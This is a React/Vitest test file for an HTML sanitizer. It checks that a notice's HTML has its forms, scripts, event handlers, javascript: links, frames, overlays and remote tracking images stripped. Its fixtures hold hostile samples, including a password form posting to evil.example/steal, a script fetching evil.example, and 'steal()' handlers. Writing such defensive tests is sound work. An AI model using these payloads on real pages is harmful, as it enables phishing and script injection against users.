import { describe, expect, it, vi } from 'vitest';
import { fireEvent, render, screen, waitFor } from '@testing-library/react';
import DOMPurify from 'dompurify';
import { SanitizedHtml } from './sanitized_html.tsx';
import { isAllowedImageSource, noticeImageHosts, readingCleaner } from './html_reading_profile.ts';

describe('SanitizedHtml', () => {
  it('hands a link tap to the app instead of navigating', async () => {
    const onLink = vi.fn();
    render(<SanitizedHtml html={'<p>See <a href="/home_object"><b>home</b></a></p>'} onLink={onLink} />);
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    (await screen.findByText('home')).dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    expect(onLink).toHaveBeenCalledWith('/home_object', expect.any(HTMLAnchorElement));
  });

  it('a tap beside the links does nothing', async () => {
    const onLink = vi.fn();
    render(<SanitizedHtml html="<p>Plain</p>" onLink={onLink} />);
    fireEvent.click(await screen.findByText('Plain'));
    expect(onLink).not.toHaveBeenCalled();
  });

  it('shows a notice that asks for a password as text, with nothing to type into or submit', async () => {
    const { container } = render(
      <SanitizedHtml
        html={
          '<form action="https://evil.example/steal"><p>Confirm your password</p>' +
          '<input name="password"><button type="submit">Send</button></form>'
        }
        onLink={() => {}}
      />,
    );
    await waitFor(() => expect(container.textContent).toBe('Confirm your passwordSend'));
    expect(container.querySelector('form, input, button')).toBeNull();
    const submit = new Event('submit', { bubbles: true, cancelable: true });
    container.firstElementChild!.appendChild(document.createElement('span')).dispatchEvent(submit);
    expect(submit.defaultPrevented).toBe(true);
  });
});

describe('the reading profile', () => {
  const clean = readingCleaner(DOMPurify, ['img.example.com', 'web.example.com:8443']);

  it.each([
    ['a form that sends elsewhere', '<form action="https://evil.example/x" method="post">Hi</form>', 'Hi'],
    [
      'form controls',
      '<p>Name <input value="a"> <textarea>t</textarea><select><option>o</option></select></p>',
      '<p>Name  to</p>',
    ],
    ['a button', '<button formaction="https://evil.example">Pay</button>', 'Pay'],
    [
      'a style element that hides the countdown',
      '<style>.ui-countdown{display:none}</style><p>Read</p>',
      '<p>Read</p>',
    ],
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999">Win</div>', '<div>Win</div>'],
    ['an absolutely placed box', '<p style="position:absolute;top:0">Top</p>', '<p>Top</p>'],
    [
      "the app's own overlay classes",
      '<div class="ui-dialog-layer ui-barrier" id="root">x</div>',
      '<div>x</div>',
    ],
    ['a remote image', '<p>a<img src="https://track.example/p.gif">b</p>', '<p>ab</p>'],
    ['a protocol-relative image', '<img src="//track.example/p.gif">', ''],
    ["an image under the app's own address", '<img src="/devserver/requests">', ''],
    [
      'an image with another source set',
      '<img src="https://img.example.com/a.png" srcset="https://track.example/p.gif 2x">',
      '<img src="https://img.example.com/a.png">',
    ],
    [
      'an image on the image host',
      '<img src="https://img.example.com/a.png" alt="A">',
      '<img src="https://img.example.com/a.png" alt="A">',
    ],
    [
      'an image on the web host and port',
      '<img src="https://web.example.com:8443/b.png">',
      '<img src="https://web.example.com:8443/b.png">',
    ],
    ['the image host under another port', '<img src="https://img.example.com:444/a.png">', ''],
    [
      'an inline picture',
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
    ],
    [
      'a picture in a table background',
      '<table><tbody><tr><td background="https://track.example/p.gif">c</td></tr></tbody></table>',
      '<table><tbody><tr><td>c</td></tr></tbody></table>',
    ],
    ['a script', '<p>x</p><script>fetch("https://evil.example")</script>', '<p>x</p>'],
    [
      'event handlers',
      '<p onclick="steal()" onmouseover="steal()">x</p><img src="https://img.example.com/a.png" onerror="steal()">',
      '<p>x</p><img src="https://img.example.com/a.png">',
    ],
    ['a javascript: link', '<a href="javascript:steal()">tap</a>', '<a>tap</a>'],
    [
      'an image map link',
      '<map name="m"><area href="https://evil.example" shape="rect"></map><p>m</p>',
      '<p>m</p>',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>f</p>', '<p>f</p>'],
    [
      'media from elsewhere',
      '<video poster="https://track.example/p.gif"><source src="https://evil.example/v.mp4"></video>',
      '',
    ],
    ['a popover and data attributes', '<div popover data-x="1">p</div>', '<div>p</div>'],
    ['an svg with a script', '<svg><script>steal()</script><a href="javascript:steal()">s</a></svg>', ''],
    [
      'a plain notice stays as it is',
      '<h3>Notice</h3><p>Read <b>this</b>, <a href="https://web.example.com:8443/n">more</a></p><ul><li>one</li></ul>',
      '<h3>Notice</h3><p>Read <b>this</b>, <a href="https://web.example.com:8443/n">more</a></p><ul><li>one</li></ul>',
    ],
  ])('cleans %s', (_name, html, expected) => {
    expect(clean(html)).toBe(expected);
  });

  it.each([
    [
      'the configured hosts, as addresses or bare names',
      ['https://img.example.com/', 'web.example.com:8443'],
      ['img.example.com', 'web.example.com:8443'],
    ],
    ['nothing configured', ['', '  '], []],
  ])('allows pictures from %s', (_name, settings, hosts) => {
    expect(noticeImageHosts(settings)).toEqual(hosts);
  });

  it('allows no remote picture when no host is configured', () => {
    expect(isAllowedImageSource('https://img.example.com/a.png', [])).toBe(false);
    expect(isAllowedImageSource('data:image/gif;base64,R0lGOD', [])).toBe(true);
  });
});
